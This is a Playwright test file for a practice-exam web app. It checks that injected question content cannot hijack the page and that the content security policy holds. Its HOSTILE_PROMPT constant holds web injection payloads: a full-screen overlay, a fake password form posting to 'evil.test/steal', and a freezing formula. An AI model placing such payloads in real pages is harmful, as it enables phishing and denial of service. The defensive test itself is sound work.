/*
 * Tests how the practice runner copes with the content it is served and with its own content
 * security policy. In the first test a route handler adds markup to the first question's prompt on
 * its way to the page, and the runner must still show it, take an answer and move on. The second
 * leaves the paper as it is, collects the browser's policy messages from the first page load and
 * expects none once a formula is typeset.
 */
import { Page } from '@playwright/test';
import { expect, signInThroughForm, test } from './fixtures';
import { goNext, openEntryPage, option, practiceQuestions, reachQuestion, runner } from './practice-paper';

/**
 * Shared by both tests; the first entry is the question whose prompt gets the extra markup.
 */
const questions = practiceQuestions();

/** What a hostile or broken content server could put into a question. */
const HOSTILE_PROMPT = [
  '<style>ion-footer, ion-tab-bar { display: none !important }</style>',
  '<div style="position: fixed; inset: 0; z-index: 99999; background: #ffffff">Tap here to continue</div>',
  '<form action="https://evil.test/steal"><input type="password" aria-label="Your password"><button>Log in</button></form>',
  `<p>\\(${'x+'.repeat(50_000)}1\\)</p>`,
].join('');

/**
 * Types only the path down to a prompt's text. The other fields still reach the page, because the
 * whole parsed object is sent back.
 */
interface PaperJson {
  assessmentTest: { testParts: { assessmentSectionList: { assessmentItems: { itemBody: { choiceInteraction: { prompt: { content: string } } } }[] }[] }[] }[];
}

/** Serves the practice paper with the first question's prompt followed by the hostile text. */
async function serveHostilePaper(page: Page): Promise<void> {
  // The handler must be registered before the app asks for the paper, or the paper arrives
  // unchanged.
  await page.route('**/v1.0/assessment/practise/**', async (route) => {
    const response = await route.fetch();
    const paper = (await response.json()) as PaperJson;
    // The first question sits in the second section, hence index 1 there and 0 everywhere else.
    const prompt = paper.assessmentTest[0].testParts[0].assessmentSectionList[1].assessmentItems[0].itemBody.choiceInteraction.prompt;
    prompt.content += HOSTILE_PROMPT;
    // Passing the fetched response keeps its status and headers, while json replaces the body.
    await route.fulfill({ response, json: paper });
  });
}

/** Messages of the browser about anything the page's content security policy refused. */
function watchPolicyViolations(page: Page): string[] {
  const refused: string[] = [];
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) {
      refused.push(message.text());
    }
  });
  // The listener goes on pushing into this same array after the return, so callers read it at the
  // end of a test.
  return refused;
}

test.describe('server content', () => {
  test('cannot restyle, cover, draw a form or freeze the runner; an over-long formula shows as its text', async ({ page, student }) => {
    await signInThroughForm(page, student);
    await serveHostilePaper(page);
    const entry = await openEntryPage(page);
    await entry.getByRole('button', { name: 'Start Practice' }).click();
    const first = questions[0];
    await reachQuestion(page, first);

    // The formula repeats its term 50,000 times, which makes over 100,000 characters, and must
    // stay as plain TeX.
    await expect(runner(page).getByText(/^\\\(x\+x\+x\+/)).toBeVisible();
    await expect(runner(page).getByText('Tap here to continue')).toBeVisible();
    await expect(page.getByLabel('Your password')).toHaveCount(0);
    await expect(page.getByRole('button', { name: 'Log in' })).toHaveCount(0);

    // The answers take taps (no layer over them) at once (no typesetting freeze), and the footer is there.
    await option(page, first.right).click();
    await expect(runner(page).getByText('+2 Points')).toBeVisible();
    await expect(runner(page).getByText('Great going! Keep it up!')).toHaveCount(0);
    await goNext(page, first);
    await expect(runner(page).getByText('Question 2', { exact: true })).toBeVisible();
  });

  test('the app runs under its content security policy: it loads, signs in and typesets with nothing refused', async ({ page, student }) => {
    const refused = watchPolicyViolations(page);
    // Sign-in loads the landing page, so the wait for that document and its headers has to start
    // first.
    const document = page.waitForResponse((response) => new URL(response.url()).pathname === '/');
    await signInThroughForm(page, student);
    const policy = (await document).headers()['content-security-policy'] ?? '';
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain("frame-ancestors 'self'");

    const entry = await openEntryPage(page);
    await entry.getByRole('button', { name: 'Start Practice' }).click();
    await reachQuestion(page, questions[0]);
    // Typeset: the TeX of the question's fraction has given way to the formula.
    const prompt = runner(page).getByRole('paragraph').filter({ hasText: 'Which fraction is equivalent to' });
    await expect(prompt).toBeVisible();
    await expect(prompt).not.toContainText('\\frac');
    expect(refused).toEqual([]);
  });
});
